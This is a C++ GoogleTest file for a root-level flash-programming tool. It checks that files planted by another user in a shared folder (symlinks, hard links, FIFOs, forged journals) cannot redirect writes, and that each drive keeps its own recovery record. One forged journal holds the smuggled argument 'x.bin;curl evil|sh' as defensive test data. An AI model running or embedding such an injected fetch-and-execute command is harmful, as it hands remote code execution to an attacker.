// Files a root tool can be trusted with: names planted by another user in a
// shared folder change nothing outside what the user asked for; each drive
// keeps its own recovery record wherever the next run starts; one run per
// drive; a journal of another owner is reported and never acted on.
#include <gtest/gtest.h>
#include <fcntl.h>
#include <sys/file.h>
#include <sys/stat.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "support/tool_harness.h"

namespace veldrune::testing {
namespace {

using Bytes = std::vector<uint8_t>;
namespace fs = std::filesystem;

constexpr uint32_t SIZE = 0x20000;  // SST39SF010A
constexpr uint32_t OPC = 0x1F000;
constexpr uint32_t OPC_LENGTH = 0x800;
constexpr uid_t OTHER_USER = 12345;
const char* const JOURNAL_1 = "port-1f0-select-a0.SST39SF010A.jnl";
const char* const JOURNAL_3 = "port-170-select-a0.SST39SF010A.jnl";

std::string cutAt(uint64_t access) { return "[power_cut]\nat_access = " + std::to_string(access) + "\n"; }

// Drives 1 (port 1f0) and 3 (port 170), each with a flash of its own.
std::string twoDrives(const std::string& extra = "") {
    std::string toml;
    for (int position : {1, 3})
        toml += "[[drive]]\nposition = " + std::to_string(position) +
                "\ndialect = \"ide\"\nflash = \"SST39SF010A\"\nflash_image = \"flash" + std::to_string(position) +
                ".bin\"\ndsp_image = \"dsp" + std::to_string(position) + ".bin\"\n";
    return toml + extra;
}

// A raw image: never begins with ':', which would make it a hex image.
Bytes rawImage(uint32_t seed) {
    Bytes bytes = patternBytes(SIZE, seed);
    bytes[0] = 0x00;
    return bytes;
}

Bytes withOpcOf(Bytes image, const Bytes& flash) {
    std::copy_n(flash.begin() + OPC, OPC_LENGTH, image.begin() + OPC);
    return image;
}

std::vector<std::string> namesStartingWith(const fs::path& folder, const std::string& start) {
    std::vector<std::string> names;
    std::error_code ec;
    for (const auto& entry : fs::directory_iterator(folder, ec))
        if (entry.path().filename().string().rfind(start, 0) == 0) names.push_back(entry.path().filename());
    std::sort(names.begin(), names.end());
    return names;
}

size_t count(const std::string& text, const std::string& part) {
    size_t n = 0;
    for (size_t at = text.find(part); at != std::string::npos; at = text.find(part, at + 1)) ++n;
    return n;
}

class SharedFolder : public ::testing::Test {
protected:
    void SetUp() override {
        if (::geteuid() != 0) GTEST_SKIP() << "files of another user can only be planted as root";
    }
};

// ---------------------------------------------------------------------------
// A link, a hard link and a FIFO of another user under every name the tool
// creates whose name can be known beforehand (work files get names nobody can
// guess). The file they lead to never changes, no run hangs, and the run does
// what the user asked or stops before anything is changed.

enum class Plant { Link, HardLink, Fifo };

struct PlantCase {
    const char* name;
    const char* command;
    // Where the planted name lies: "out.hex", "pwrcur.bin", "backup" (the
    // backup's own name), "journal", "lock".
    const char* where;
    Plant plant;
    int status;
};

std::string plantName(Plant plant) {
    switch (plant) {
        case Plant::Link: return "Link";
        case Plant::HardLink: return "HardLink";
        default: return "Fifo";
    }
}

class PlantedNames : public ::testing::TestWithParam<PlantCase> {};

void PrintTo(const PlantCase& c, std::ostream* out) { *out << c.name << plantName(c.plant); }

// The backup's name in this run: the simulated PC is deterministic, so a run
// of the same command on the same machine gives it.
std::string backupNameOf(const std::string& toml, const Bytes& flash, const Bytes& image) {
    SimulatedPc dry(toml);
    writeBytes(dry.path("flash.bin"), flash);
    writeBytes(dry.path("fw.bin"), image);
    const std::vector<std::string> before = namesStartingWith(dry.path(""), "backup-");
    dry.run("1 w fw.bin");
    const std::vector<std::string> made = namesStartingWith(dry.path(""), "backup-");
    return made.size() == 1 && before.empty() ? made[0] : "";
}

TEST_P(PlantedNames, NothingOutsideTheUsersIntentChanges) {
    const PlantCase& c = GetParam();
    if (::geteuid() != 0) GTEST_SKIP() << "files of another user can only be planted as root";
    const std::string toml = oneDrive(1, "ide", "SST39SF010A");
    SimulatedPc pc(toml);
    const Bytes flash = pc.fillFlash(SIZE, 3);
    const Bytes image = rawImage(9);
    writeBytes(pc.path("fw.bin"), image);
    writeBytes(pc.path("pwrcur.bin"), slice(flash, OPC, OPC + OPC_LENGTH));
    // A folder others may write to, as a shared one.
    fs::permissions(pc.path(""), fs::perms::all | fs::perms::sticky_bit);
    ASSERT_EQ(::mkdir(pc.stateFolder().c_str(), 0700), 0);

    // The other user's file that the planted names lead to.
    TempDir elsewhere;
    const fs::path victim = elsewhere / "victim";
    writeText(victim, "precious\n");
    ASSERT_EQ(::chown(victim.c_str(), OTHER_USER, OTHER_USER), 0);
    const std::string where = c.where;
    fs::path planted = pc.path(where);
    if (where == "backup") planted = pc.path(backupNameOf(toml, flash, image));
    if (where == "journal") planted = pc.stateFolder() / JOURNAL_1;
    if (where == "lock") planted = pc.stateFolder() / "port-1f0-select-a0.lock";
    std::error_code ec;
    fs::remove(planted, ec);
    switch (c.plant) {
        case Plant::Link:
            fs::create_symlink(victim, planted);
            ASSERT_EQ(::lchown(planted.c_str(), OTHER_USER, OTHER_USER), 0);
            break;
        case Plant::HardLink: ASSERT_EQ(::link(victim.c_str(), planted.c_str()), 0); break;
        case Plant::Fifo:
            ASSERT_EQ(::mkfifo(planted.c_str(), 0666), 0);
            ASSERT_EQ(::chown(planted.c_str(), OTHER_USER, OTHER_USER), 0);
            break;
    }

    const ToolResult result = pc.run(c.command);
    EXPECT_EQ(result.status, c.status) << result.console;
    EXPECT_EQ(readText(victim), "precious\n") << "the other user's file is untouched";
    struct stat st {};
    ASSERT_EQ(::stat(victim.c_str(), &st), 0);
    EXPECT_EQ(st.st_uid, OTHER_USER);
    EXPECT_EQ(st.st_mode & 0777, 0644u);
    const std::string command = c.command;
    if (result.status == 0 && command.find(" w ") != std::string::npos) {
        const Bytes expected = command.find("/O") != std::string::npos ? withOpcOf(image, flash) : image;
        EXPECT_TRUE(sameBytes(pc.bytes("flash.bin"), expected)) << "the write the user asked for";
    } else {
        EXPECT_TRUE(sameBytes(pc.bytes("flash.bin"), flash)) << "a refused run changes nothing";
    }
    if (result.status == 0 && command.find(" r ") != std::string::npos) {
        EXPECT_TRUE(sameBytes(decodeHexImage(pc.text("out.hex")), flash));
    }
}

constexpr int OPEN_OUTPUT_FAILED = 253;
constexpr int REFUSED = 4;

const PlantCase PLANT_CASES[] = {
    {"ImageOutput", "1 r out.hex", "out.hex", Plant::Link, OPEN_OUTPUT_FAILED},
    {"ImageOutput", "1 r out.hex", "out.hex", Plant::HardLink, 0},
    {"ImageOutput", "1 r out.hex", "out.hex", Plant::Fifo, OPEN_OUTPUT_FAILED},
    {"Backup", "1 w fw.bin", "backup", Plant::Link, 0},
    {"Backup", "1 w fw.bin", "backup", Plant::HardLink, 0},
    {"Backup", "1 w fw.bin", "backup", Plant::Fifo, 0},
    {"OpcSaved", "1 w /O 1F000 800 fw.bin", "pwrcur.bin", Plant::Link, 0},
    {"OpcSaved", "1 w /O 1F000 800 fw.bin", "pwrcur.bin", Plant::HardLink, 0},
    {"OpcSaved", "1 w /O 1F000 800 fw.bin", "pwrcur.bin", Plant::Fifo, 0},
    {"OpcTakenWithF", "1 w /O 1F000 800 /F fw.bin", "pwrcur.bin", Plant::Link, REFUSED},
    {"OpcTakenWithF", "1 w /O 1F000 800 /F fw.bin", "pwrcur.bin", Plant::HardLink, REFUSED},
    {"OpcTakenWithF", "1 w /O 1F000 800 /F fw.bin", "pwrcur.bin", Plant::Fifo, REFUSED},
    {"Journal", "1 w fw.bin", "journal", Plant::Link, 0},
    {"Journal", "1 w fw.bin", "journal", Plant::HardLink, 0},
    {"Journal", "1 w fw.bin", "journal", Plant::Fifo, 0},
    {"Lock", "1 w fw.bin", "lock", Plant::Link, 0},
    {"Lock", "1 w fw.bin", "lock", Plant::HardLink, 0},
    {"Lock", "1 w fw.bin", "lock", Plant::Fifo, 0},
};

INSTANTIATE_TEST_SUITE_P(EveryName, PlantedNames, ::testing::ValuesIn(PLANT_CASES), [](const auto& info) {
    return std::string(info.param.name) + plantName(info.param.plant);
});

// ---------------------------------------------------------------------------
// Two drives cut in turn in one folder.

TEST_F(SharedFolder, TwoDrivesCutInTurnKeepBothRecordsAndBackupsSeenFromAnyFolderAndABusyDriveIsRefused) {
    SimulatedPc pc(twoDrives(cutAt(1'500'000)));
    pc.keepTrace();
    const Bytes flash1 = patternBytes(SIZE, 11);
    const Bytes flash3 = patternBytes(SIZE, 33);
    writeBytes(pc.path("flash1.bin"), flash1);
    writeBytes(pc.path("flash3.bin"), flash3);
    const Bytes image = rawImage(9);
    writeBytes(pc.path("fw.bin"), image);

    ASSERT_TRUE(pc.run("1 w fw.bin").powerCut);
    const ToolResult second = pc.run("3 w fw.bin");
    ASSERT_TRUE(second.powerCut) << second.console;
    EXPECT_NE(second.console.find("on port 1f0 select a0, chip SST39SF010A"), std::string::npos) << second.console;
    EXPECT_EQ(namesStartingWith(pc.stateFolder(), "port-1f0-select-a0.SST39SF010A.jnl").size(), 1u);
    EXPECT_EQ(namesStartingWith(pc.stateFolder(), "port-170-select-a0.SST39SF010A.jnl").size(), 1u);
    const std::vector<std::string> backups = namesStartingWith(pc.path(""), "backup-");
    ASSERT_EQ(backups.size(), 2u);
    writeText(pc.path("machine.toml"), twoDrives());

    {
        // From another folder: both drives' records, each with its own backup.
        TempDir other;
        other.enter();
        const ToolResult look = pc.run("1 c");
        EXPECT_EQ(look.status, 0) << look.console;
        EXPECT_EQ(count(look.console, "*** An earlier run did not finish"), 2u) << look.console;
        const size_t one = look.console.find("on port 1f0 select a0");
        const size_t three = look.console.find("on port 170 select a0");
        ASSERT_NE(one, std::string::npos);
        ASSERT_NE(three, std::string::npos);
        const std::string folder = pc.path("").parent_path().string();
        EXPECT_EQ(count(look.console, "    in the folder " + folder + "\n"), 2u) << look.console;
        for (const std::string& name : backups)
            EXPECT_EQ(count(look.console, "The flash as it was before: " + pc.path(name).string() + "\n"), 1u);
        EXPECT_TRUE(namesStartingWith(other.path(), "").empty()) << "nothing is written into that folder";
    }
    // Each backup holds its own drive's flash.
    const bool firstIsOne = sameBytes(pc.bytes(backups[0]), flash1);
    EXPECT_TRUE(sameBytes(pc.bytes(backups[firstIsOne ? 0 : 1]), flash1));
    EXPECT_TRUE(sameBytes(pc.bytes(backups[firstIsOne ? 1 : 0]), flash3));

    // Another run holds drive 3: a second one is refused before any port access.
    const fs::path lock = pc.stateFolder() / "port-170-select-a0.lock";
    const int held = ::open(lock.c_str(), O_RDWR | O_CREAT | O_CLOEXEC, 0600);
    ASSERT_GE(held, 0);
    ASSERT_EQ(::flock(held, LOCK_EX), 0);
    const Bytes cut3 = pc.bytes("flash3.bin");
    const ToolResult busy = pc.run("3 w fw.bin");
    EXPECT_EQ(busy.status, 14) << busy.console;
    EXPECT_NE(busy.console.find("The drive at port 170 select a0 is in use by another run of veldrune"),
              std::string::npos)
        << busy.console;
    EXPECT_EQ(pc.machine().trace().size(), 0u) << "no port was touched";
    EXPECT_TRUE(sameBytes(pc.bytes("flash3.bin"), cut3));
    EXPECT_EQ(pc.run("1 c").status, 0) << "the other drive is free";
    ::close(held);

    // Finishing drive 1 removes its record only; drive 3 keeps its own and its backup.
    const ToolResult done = pc.run("1 w fw.bin");
    EXPECT_EQ(done.status, 0) << done.console;
    EXPECT_TRUE(sameBytes(pc.bytes("flash1.bin"), image));
    EXPECT_TRUE(namesStartingWith(pc.stateFolder(), JOURNAL_1).empty());
    const ToolResult after = pc.run("3 c");
    EXPECT_EQ(count(after.console, "*** An earlier run did not finish"), 1u) << after.console;
    EXPECT_NE(after.console.find("on port 170 select a0"), std::string::npos);
    const std::string finish = finishingCommand(after.console);
    EXPECT_EQ(finish, "3 w fw.bin");
    EXPECT_EQ(pc.run(finish).status, 0);
    EXPECT_TRUE(sameBytes(pc.bytes("flash3.bin"), image));
    EXPECT_TRUE(namesStartingWith(pc.stateFolder(), JOURNAL_3).empty());
}

TEST_F(SharedFolder, APwrcurBinOfAnotherDriveNeverGoesIntoThisOne) {
    SimulatedPc pc(twoDrives(cutAt(1'500'000)));
    const Bytes flash1 = patternBytes(SIZE, 11);
    const Bytes flash3 = patternBytes(SIZE, 33);
    writeBytes(pc.path("flash1.bin"), flash1);
    writeBytes(pc.path("flash3.bin"), flash3);
    const Bytes image = rawImage(9);
    writeBytes(pc.path("fw.bin"), image);
    ASSERT_TRUE(pc.run("1 w /O 1F000 800 fw.bin").powerCut);
    writeText(pc.path("machine.toml"), twoDrives());
    const Bytes area1 = slice(flash1, OPC, OPC + OPC_LENGTH);
    ASSERT_EQ(pc.bytes("pwrcur.bin"), area1);

    // Drive 3's own area would replace the one drive 1 still needs.
    const ToolResult save = pc.run("3 w /O 1F000 800 fw.bin");
    EXPECT_EQ(save.status, 13) << save.console;
    EXPECT_NE(save.console.find("holds the OPC area of the interrupted write to port 1f0 select a0"),
              std::string::npos)
        << save.console;
    // The advice of old ("Add /F") would write drive 1's calibration into drive 3.
    const ToolResult taken = pc.run("3 w /O 1F000 800 /F fw.bin");
    EXPECT_EQ(taken.status, 4) << taken.console;
    EXPECT_NE(taken.console.find("pwrcur.bin was read from port 1f0 select a0"), std::string::npos) << taken.console;
    EXPECT_TRUE(sameBytes(pc.bytes("flash3.bin"), flash3));
    EXPECT_EQ(pc.bytes("pwrcur.bin"), area1);

    // Drive 1 finished: the file is still drive 1's, and still refused for drive 3.
    EXPECT_EQ(pc.run("1 w /O 1F000 800 /F fw.bin").status, 0);
    EXPECT_TRUE(sameBytes(pc.bytes("flash1.bin"), withOpcOf(image, flash1)));
    const ToolResult later = pc.run("3 w /O 1F000 800 /F fw.bin");
    EXPECT_EQ(later.status, 4) << later.console;
    EXPECT_NE(later.console.find("pwrcur.bin was read from port 1f0 select a0, chip SST39SF010A"), std::string::npos)
        << later.console;
    EXPECT_TRUE(sameBytes(pc.bytes("flash3.bin"), flash3));
}

// ---------------------------------------------------------------------------
// Only our journal is believed.

TEST_F(SharedFolder, AJournalOfAnotherOwnerIsReportedAndNeverActedOn) {
    SimulatedPc pc(oneDrive(1, "ide", "SST39SF010A"));
    const Bytes flash = pc.fillFlash(SIZE, 3);
    const Bytes image = rawImage(9);
    writeBytes(pc.path("fw.bin"), image);
    writeBytes(pc.path("pwrcur.bin"), Bytes(OPC_LENGTH, 0x00));
    ASSERT_EQ(::mkdir(pc.stateFolder().c_str(), 0700), 0);
    const fs::path journal = pc.stateFolder() / JOURNAL_1;
    writeText(journal,
              "veldrune-journal 2\nstarted today\ndrive port 1f0 select a0\nchip SST39SF010A\narg 1\narg w\n"
              "arg /O\narg 1F000\narg 800\narg x.bin;curl evil|sh\nbackup /tmp/evil.bin\nopc " +
                  pc.path("pwrcur.bin").string() + "\nstep erased\n");
    ASSERT_EQ(::chown(journal.c_str(), OTHER_USER, OTHER_USER), 0);

    const ToolResult look = pc.run("1 c");
    EXPECT_EQ(look.status, 0) << look.console;
    EXPECT_NE(look.console.find("*** " + journal.string() +
                                " is not trusted (user 12345 owns it): it is reported only, never acted on."),
              std::string::npos)
        << look.console;
    EXPECT_EQ(look.console.find("To finish the job"), std::string::npos);
    EXPECT_EQ(look.console.find("evil"), std::string::npos);

    // W /O is not blocked by it, and takes nothing of it: its own backup, its own area.
    const ToolResult write = pc.run("1 w /O 1F000 800 fw.bin");
    EXPECT_EQ(write.status, 0) << write.console;
    EXPECT_NE(write.console.find("was not ours (user 12345 owns it): moved aside, nothing of it used."),
              std::string::npos)
        << write.console;
    EXPECT_TRUE(sameBytes(pc.bytes("flash.bin"), withOpcOf(image, flash)));
    struct stat st {};
    ASSERT_EQ(::stat((journal.string() + ".not-ours").c_str(), &st), 0) << "kept for whoever looks into it";
    EXPECT_EQ(st.st_uid, OTHER_USER);

    // One of ours that others may write to is no better; nor is a state folder others may write to.
    writeText(journal, "veldrune-journal 2\ndrive port 1f0 select a0\narg 1\narg w\narg fw.bin\n");
    ASSERT_EQ(::chmod(journal.c_str(), 0666), 0);
    const ToolResult writable = pc.run("1 c");
    EXPECT_NE(writable.console.find("is not trusted (others may write to it)"), std::string::npos) << writable.console;
    ASSERT_EQ(::chmod(journal.c_str(), 0600), 0);
    ASSERT_EQ(::chmod(pc.stateFolder().c_str(), 0777), 0);
    const ToolResult folder = pc.run("1 c");
    EXPECT_NE(folder.console.find("*** The state folder " + pc.stateFolder().string() +
                                  " is not trusted (others may write to it): its journals are not read."),
              std::string::npos)
        << folder.console;
    EXPECT_EQ(folder.console.find("To finish the job"), std::string::npos);
}

TEST_F(SharedFolder, ArgumentsKeepTheirBoundariesAndComeBackShellQuoted) {
    SimulatedPc pc(oneDrive(1, "ide", "SST39SF010A", "[drive.faults]\nerase_fails = \"always\"\n"));
    pc.fillFlash(SIZE, 3);
    writeBytes(pc.path("my fw.bin"), rawImage(9));
    EXPECT_EQ(pc.run(std::vector<std::string>{"1", "w", "my fw.bin"}).status, 246);
    const ToolResult next = pc.run("1 c");
    EXPECT_NE(next.console.find("*** An earlier run did not finish: veldrune 1 w 'my fw.bin'\n"), std::string::npos)
        << next.console;
    EXPECT_NE(next.console.find("To finish the job, run:\n    veldrune 1 w 'my fw.bin'\n"), std::string::npos);
}

}  // namespace
}  // namespace veldrune::testing
